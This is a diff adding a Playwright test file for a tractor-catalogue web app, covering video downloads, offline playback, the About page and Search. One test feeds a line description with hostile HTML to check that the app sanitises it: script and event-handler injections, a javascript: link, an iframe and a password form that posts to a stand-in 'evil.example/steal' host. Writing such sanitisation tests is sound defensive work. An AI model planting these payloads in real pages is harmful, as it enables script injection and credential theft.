@@ -1,0 +1,345 @@
+import { readFileSync, writeFileSync } from 'node:fs'
+import path from 'node:path'
+import type { BrowserContext, Locator, Page } from '@playwright/test'
+import {
+  listDownloads,
+  recordPaths,
+  signIn,
+  waitForServiceWorker,
+  waitForSync,
+  watchContext,
+} from './support/app'
+import { expect, test, TEST_USER, type TestServer } from './support/server'
+
+const PHONE = { width: 390, height: 844 }
+const TABLET = { width: 1280, height: 800 }
+/** The TV Médio line (id 11) has one video. */
+const VIDEO = 'tv-medio-em-campo.webm'
+
+declare global {
+  interface Window {
+    /** Every text the download bar showed, in order; "(gone)" while it is hidden. */
+    __bar?: string[]
+  }
+}
+
+test.beforeEach(async ({ context }) => {
+  await recordPaths(context)
+})
+
+async function shot(page: Page, name: string): Promise<void> {
+  for (const [size, viewport] of [
+    ['phone', PHONE],
+    ['tablet', TABLET],
+  ] as const) {
+    await page.setViewportSize(viewport)
+    await page.screenshot({ path: `test-results/screens/${name}-${size}.png` })
+  }
+}
+
+/** Lets the first sync finish on the login screen, then signs in. */
+async function startSignedIn(page: Page, srv: TestServer): Promise<void> {
+  await page.setViewportSize(TABLET)
+  await page.goto(`${srv.url}/app/login`)
+  expect(await waitForSync(page, 0)).toBe('left')
+  await waitForServiceWorker(page)
+  await signIn(page, TEST_USER.email, TEST_USER.password)
+  await expect(page).toHaveURL(/\/app\/home$/)
+}
+
+/** Home → category → line → the navigation bar's line-details button. */
+async function openLineDetails(page: Page, category = 'Tratores', line = 'TV Médio') {
+  await page.getByRole('link', { name: category, exact: true }).click()
+  await page.getByRole('link', { name: line, exact: true }).click()
+  await page.getByRole('link', { name: 'Detalhes da linha' }).click()
+  await expect(page).toHaveURL(/\/app\/model-details\/11$/)
+}
+
+const videoOf = (page: Page) => page.locator('video.player__video')
+const isPaused = (video: Locator) => video.evaluate((v: HTMLVideoElement) => v.paused)
+const position = (video: Locator) => video.evaluate((v: HTMLVideoElement) => v.currentTime)
+
+async function storedNames(page: Page): Promise<string[]> {
+  return Object.keys((await listDownloads(page)).files)
+}
+
+/** Slows the page's own network so a short video takes seconds to arrive. */
+async function throttle(context: BrowserContext, page: Page, bytesPerSecond: number | null) {
+  const cdp = await context.newCDPSession(page)
+  await cdp.send('Network.enable')
+  await cdp.send('Network.emulateNetworkConditions', {
+    offline: false,
+    latency: 0,
+    downloadThroughput: bytesPerSecond ?? -1,
+    uploadThroughput: -1,
+  })
+}
+
+async function recordBar(page: Page): Promise<void> {
+  await page.evaluate(() => {
+    window.__bar = []
+    const look = () => {
+      const text = document.querySelector('.download-bar__text')?.textContent?.trim() ?? '(gone)'
+      if (window.__bar?.at(-1) !== text) window.__bar?.push(text)
+    }
+    look()
+    new MutationObserver(look).observe(document.body, {
+      subtree: true,
+      childList: true,
+      characterData: true,
+    })
+  })
+}
+
+async function download(page: Page): Promise<void> {
+  await page.getByRole('button', { name: 'Baixar vídeo 1' }).click()
+  await expect(page.getByRole('button', { name: 'Reproduzir vídeo 1' })).toBeVisible({
+    timeout: 30_000,
+  })
+}
+
+test('a video downloads with the bar, plays, pauses and resumes, closes, and is deleted', async ({
+  page,
+  srv,
+  context,
+}) => {
+  const watch = watchContext(context)
+  await startSignedIn(page, srv)
+  await openLineDetails(page)
+  const downloadButton = page.getByRole('button', { name: 'Baixar vídeo 1' })
+  await expect(downloadButton).toBeVisible()
+  await expect(page.locator('.gallery__item')).toHaveCount(4)
+  await expect(page.locator('.details__panel b')).toHaveText('TV Médio')
+  await shot(page, 'line-details')
+
+  // The answer waits a moment (the bar holds 0), then arrives slowly (the bar rises).
+  srv.setFaults([{ path: `content/production/${VIDEO}`, delay: 1500, times: 1 }])
+  await throttle(context, page, 40 * 1024)
+  await recordBar(page)
+  await downloadButton.click()
+  const bar = page.locator('.download-bar__text')
+  await expect(bar).toHaveText('Baixando vídeo : 0 %')
+  await expect(bar).toHaveText(/^Baixando vídeo : ([1-9]|[1-9]\d) %$/, { timeout: 10_000 })
+  await shot(page, 'video-download-bar')
+  // Half a file is no file: the button stays a download button and nothing is stored yet.
+  expect(await storedNames(page)).not.toContain(VIDEO)
+  await expect(downloadButton).toBeVisible()
+
+  await expect(page.getByRole('button', { name: 'Reproduzir vídeo 1' })).toBeVisible({
+    timeout: 30_000,
+  })
+  await throttle(context, page, null)
+  await expect(page.locator('.download-bar')).toHaveCount(0)
+  const seen = (await page.evaluate(() => window.__bar)) ?? []
+  expect(seen[0]).toBe('(gone)')
+  expect(seen[1]).toBe('Baixando vídeo : 0 %')
+  expect(seen.at(-1)).toBe('(gone)')
+  const numbers = seen.slice(1, -1).map((t) => Number(/: (\d+) %/.exec(t)?.[1]))
+  expect(numbers).toEqual([...numbers].sort((a, b) => a - b))
+  expect(numbers.some((n) => n > 0 && n < 100)).toBe(true)
+  expect(await storedNames(page)).toContain(VIDEO)
+  // Playback waits for the next tap.
+  await expect(videoOf(page)).toBeHidden()
+
+  await page.getByRole('button', { name: 'Reproduzir vídeo 1' }).click()
+  const video = videoOf(page)
+  await expect(video).toBeVisible()
+  await expect.poll(() => position(video)).toBeGreaterThan(0.2)
+  expect(await isPaused(video)).toBe(false)
+  await expect(page.getByRole('button', { name: 'Fechar vídeo' })).toBeFocused()
+  await shot(page, 'video-playing')
+
+  await video.click()
+  await expect.poll(() => isPaused(video)).toBe(true)
+  const pausedAt = await position(video)
+  await page.waitForTimeout(300)
+  expect(await position(video)).toBe(pausedAt)
+  await video.click()
+  await expect.poll(() => position(video)).toBeGreaterThan(pausedAt)
+
+  await page.getByRole('button', { name: 'Fechar vídeo' }).click()
+  await expect(video).toBeHidden()
+  expect(await isPaused(video)).toBe(true)
+  await expect(page.getByRole('button', { name: 'Reproduzir vídeo 1' })).toBeFocused()
+
+  const remove = page.getByRole('button', { name: 'Apagar vídeo 1' })
+  const dialog = page.getByRole('alertdialog', { name: 'Tem certeza que deseja deletar o video?' })
+  await remove.click()
+  await expect(dialog).toBeVisible()
+  await expect(dialog.getByRole('button', { name: 'NÃO' })).toBeFocused()
+  // The keyboard stays inside the confirmation.
+  for (let i = 0; i < 3; i++) {
+    await page.keyboard.press('Tab')
+    expect(await dialog.evaluate((d) => d.contains(document.activeElement))).toBe(true)
+  }
+  await shot(page, 'video-delete-confirmation')
+  await dialog.getByRole('button', { name: 'NÃO' }).click()
+  await expect(dialog).toHaveCount(0)
+  await expect(remove).toBeFocused()
+  expect(await storedNames(page)).toContain(VIDEO)
+
+  await remove.click()
+  await dialog.getByRole('button', { name: 'SIM' }).click()
+  await expect(dialog).toHaveCount(0)
+  await expect(page.getByRole('button', { name: 'Baixar vídeo 1' })).toBeFocused()
+  await expect(remove).toHaveCount(0)
+  expect(await storedNames(page)).not.toContain(VIDEO)
+
+  expect(watch.dialogs).toEqual([])
+  expect(watch.errors).toEqual([])
+})
+
+test('with the server stopped, a downloaded video plays and seeks to near its end', async ({
+  page,
+  srv,
+}) => {
+  await startSignedIn(page, srv)
+  await openLineDetails(page)
+  await download(page)
+
+  await srv.server.close()
+  // A fresh start from the worker alone.
+  await page.reload()
+  await expect(page.getByRole('button', { name: 'Reproduzir vídeo 1' })).toBeVisible()
+  await page.getByRole('button', { name: 'Reproduzir vídeo 1' }).click()
+  const video = videoOf(page)
+  await expect.poll(() => position(video)).toBeGreaterThan(0)
+
+  const seek = page.getByRole('slider', { name: 'Posição do vídeo' })
+  await expect(seek).toBeEnabled()
+  const duration = await video.evaluate((v: HTMLVideoElement) => v.duration)
+  expect(duration).toBeGreaterThan(2)
+  await seek.evaluate((input: HTMLInputElement, to) => {
+    input.value = String(to)
+    input.dispatchEvent(new Event('input', { bubbles: true }))
+  }, duration - 0.6)
+  await expect
+    .poll(() => video.evaluate((v: HTMLVideoElement) => v.ended || v.currentTime))
+    .toBeGreaterThan(duration - 0.7)
+  await expect.poll(() => video.evaluate((v: HTMLVideoElement) => v.ended)).toBe(true)
+  expect(await video.evaluate((v: HTMLVideoElement) => v.error)).toBeNull()
+  await shot(page, 'video-offline-ended')
+
+  // A tap on a video that has ended plays it again from the start.
+  await video.click()
+  await expect.poll(() => isPaused(video)).toBe(false)
+  expect(await position(video)).toBeLessThan(duration - 0.7)
+})
+
+test.describe('a description with hostile markup', () => {
+  const HOSTILE = [
+    'Texto seguro com <b>negrito</b> e <i>itálico</i>.',
+    '<script>alert("script")</script>',
+    '<img src="x" onerror="alert(\'img\')">',
+    '<img src="http://127.0.0.1:9/beacon.png">',
+    '<a href="javascript:alert(\'link\')">clique</a>',
+    '<iframe src="https://evil.example/frame"></iframe>',
+    '<svg onload="alert(\'svg\')"><circle r="40"/></svg>',
+    '<style>body{display:none}</style>',
+    '<p style="position:fixed;inset:0;z-index:99;background:red">capa</p>',
+    '<form action="https://evil.example/steal"><input name="senha"><button>ok</button></form>',
+    '<b onmouseover="alert(\'hover\')">passe aqui</b>\nfim',
+  ].join('')
+
+  test.use({
+    srvOptions: {
+      mutateCatalogue: (dir: string) => {
+        const file = path.join(dir, 'lines.json')
+        const json = JSON.parse(readFileSync(file, 'utf8'))
+        for (const line of json.xml.lines.line) {
+          if (line.id.text === '11') line.description = { text: HOSTILE }
+        }
+        writeFileSync(file, JSON.stringify(json))
+      },
+    },
+  })
+
+  test('runs nothing, asks nothing and covers nothing', async ({ page, srv, context }) => {
+    const watch = watchContext(context)
+    await startSignedIn(page, srv)
+    const before = watch.requests.length
+    await openLineDetails(page)
+    const panel = page.locator('.details__panel')
+    await expect(panel).toContainText('Texto seguro com negrito e itálico.')
+    await expect(panel.locator('b').first()).toHaveText('negrito')
+    await expect(panel.locator('br')).toHaveCount(1)
+    await panel.getByText('passe aqui').hover()
+    expect(
+      await panel
+        .locator('script, img, iframe, svg, style, form, input, [style], [onerror], [onmouseover]')
+        .count(),
+    ).toBe(0)
+    await expect(panel.getByText('clique')).not.toHaveAttribute('href', /.*/)
+    // The page is still there and nothing lies over it.
+    await expect(page.getByRole('button', { name: 'Baixar vídeo 1' })).toBeVisible()
+    const onTop = await page.evaluate(
+      () =>
+        document.elementFromPoint(innerWidth / 2, innerHeight / 2)?.closest('.details') !== null,
+    )
+    expect(onTop).toBe(true)
+    await page.waitForTimeout(500)
+    await shot(page, 'line-details-hostile-markup')
+
+    expect(watch.dialogs).toEqual([])
+    expect(watch.errors).toEqual([])
+    const madeHere = watch.requests.slice(before)
+    expect(madeHere.filter((r) => /beacon|evil\.example|\/x$/.test(r))).toEqual([])
+  })
+})
+
+test('About shows the news as plain text and opens the website apart from the app', async ({
+  page,
+  srv,
+  context,
+}) => {
+  await startSignedIn(page, srv)
+  await page.getByRole('button', { name: 'Menu', exact: true }).click()
+  await page.getByRole('link', { name: 'SOBRE' }).click()
+  await expect(page).toHaveURL(/\/app\/about$/)
+  const news = srv.server.catalogue().news
+  await expect(page.getByRole('heading', { name: news.title })).toBeVisible()
+  // One paragraph: the line feeds of the text start no new lines.
+  const text = page.locator('.about__text')
+  await expect(text).toHaveCount(1)
+  expect(await text.evaluate((p) => p.querySelectorAll('br').length)).toBe(0)
+  expect(await text.textContent()).toBe(news.description)
+  await shot(page, 'about')
+
+  await context.route('https://www.trevalle.example/**', (route) =>
+    route.fulfill({ contentType: 'text/html', body: '<title>Trevalle</title>site' }),
+  )
+  const opened = context.waitForEvent('page')
+  await page.getByRole('button', { name: 'VISITE NOSSO WEBSITE >' }).click()
+  const site = await opened
+  await site.waitForLoadState()
+  expect(site.url()).toBe('https://www.trevalle.example/')
+  expect(await site.evaluate(() => window.opener)).toBeNull()
+  await expect(page).toHaveURL(/\/app\/about$/)
+})
+
+test('Search shows its fixed layout; its tiles open the empty models and details screens', async ({
+  page,
+  srv,
+}) => {
+  await startSignedIn(page, srv)
+  await page.goto(`${srv.url}/app/search`)
+  await expect(page.getByPlaceholder('Digite aqui sua busca...')).toBeVisible()
+  await expect(page.getByText('MODELOS (12)')).toBeVisible()
+  await expect(page.getByText('LINHAS (12)')).toBeVisible()
+  await expect(page.locator('.search__grid').nth(0).locator('a')).toHaveCount(5)
+  await expect(page.locator('.search__grid').nth(1).locator('a')).toHaveCount(5)
+  await shot(page, 'search')
+
+  await page.getByRole('link', { name: 'Linha 1', exact: true }).click()
+  await expect(page).toHaveURL(/\/app\/models\/busca-linha-1$/)
+  await expect(page.locator('a[href^="/app/model-comparison/"]')).toHaveCount(0)
+
+  await page.getByRole('button', { name: 'Voltar' }).click()
+  await page.getByRole('link', { name: 'Modelo 1', exact: true }).click()
+  await expect(page).toHaveURL(/\/app\/model-details\/busca-modelo-1$/)
+  await expect(page.locator('.navbar__title')).toHaveText('Detalhes')
+  await expect(page.locator('.gallery__item')).toHaveCount(0)
+  await expect(page.locator('.details__panel')).toHaveCount(0)
+  await expect(page.locator('.details__background')).toHaveCount(0)
+  await shot(page, 'line-details-empty')
+})
